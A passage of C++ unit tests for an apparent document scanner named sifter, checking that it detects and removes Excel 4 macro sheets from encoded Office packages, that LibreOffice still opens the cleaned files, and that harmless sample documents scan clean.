    row.Wbgstatus = 2;
    row.Action = 2;
    row.VirusName = "Spelled.Sheet.Known";
    ASSERT_FALSE((*db)->AddSign(row).failed());
  }
  const std::string workbookPath =
      macroSheetPackage(docs_.path(), "utf16.xlsm",
                        {Part("xl/workbook.xml", encoded(workbook(false, "x"), Encoding::kUTF16BE)),
                         Part("[Content_Types].xml",
                              encoded(t::ReadPart(t::OpenXMLTestData("excel4_sample_macro.xlsm"), "[Content_Types].xml"),
                                      Encoding::kUTF16LE))});
  EXPECT_EQ(scan(workbookPath, 1), t::ScanAnswer(2, "Spelled.Sheet.Known", 2, 1)) << err_;
  EXPECT_EQ(scan(workbookPath), t::ScanAnswer(0, ""));
  for (const t::PkgListing& member : t::ListPackage(workbookPath))
    EXPECT_FALSE(common::Contains(member.name, "macrosheets/")) << member.name << " is left";
  std::vector<std::string> sheets;
  for (const Reading& r : expatReading(workbookPath, "xl/workbook.xml", "sheet", "name")) sheets.push_back(r.value);
  EXPECT_EQ(sheets, std::vector<std::string>{"Sheet1"});
  EXPECT_TRUE(expatReading(workbookPath, "xl/workbook.xml", "definedName", "name").empty());

  const std::vector<std::string> words = t::LibreOfficeTexts({utf16Dropper, strictDropper}, "txt:Text");
  for (const std::string& text : words) {
    EXPECT_TRUE(common::Contains(text, "Before the field")) << "LibreOffice cannot load it";
    EXPECT_TRUE(common::Contains(text, "After the field"));
  }
  const std::string book = t::LibreOfficeTexts({workbookPath}, "fods")[0];
  EXPECT_TRUE(common::Contains(book, "Quarterly figures")) << "LibreOffice cannot load it";
  EXPECT_FALSE(common::Contains(book, "Macro1")) << "the macro sheet's entry is left";
}

// The project's harmless packages stay clean, and are read whole.
TEST_F(XmlSpellings, HarmlessPackagesStayClean) {
  std::vector<std::string> files;
  const std::string samples = t::OfficeSamplesDir();
  if (!samples.empty())
    for (const char* name : {"harmless-clean.docx", "harmless-clean.docm"}) files.push_back(samples + "/" + name);
  for (const char* committed :
       {"sifter/openxml/testdata/harmless-clean.docx", "sifter/openxml/testdata/harmless-clean.docm",
        "sifter/tests/testdata/lo-vba.xlsm", "sifter/ooxmlZip/testdata/libreoffice.docx",
        "sifter/ooxmlZip/testdata/libreoffice.xlsx", "sifter/ooxmlZip/testdata/libreoffice.pptx",
        "sifter/ooxmlZip/testdata/office-harmless-clean.docx"})
    files.push_back(t::SourcePath(committed));
  for (const std::string& f : files) {
    const std::string copy = docs_ / ("harmless" + f.substr(f.rfind('.')));
    t::CopyFile(f, copy);
    EXPECT_EQ(scan(copy), t::ScanAnswer(0, "")) << f << ": " << err_;
  }
}

}  // namespace
}  // namespace sifter
